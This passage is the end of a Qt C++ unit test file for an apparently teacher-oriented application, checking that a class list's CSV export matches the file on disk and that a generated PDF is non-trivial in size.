            QVERIFY(csv.open(QIODevice::ReadOnly));
            // The same folder read in this process must give the same bytes, which also ties the
            // order of the rows in the program to that of the list here.
            ClassList list = handedIn.read();
            QCOMPARE(csv.readAll(), list.csv());
        }
        // A rough check that the PDF is more than an empty shell; what the key says is checked in
        // keyOnPaper().
        if (written == u"g.pdf")
            QVERIFY(QFileInfo(out.filePath(written)).size() > 1000);
    }
};

// Supplies main() with the application object that initTestCase() and the windows need.
QTEST_MAIN(TestTeacher)
#include "tst_teacher.moc"
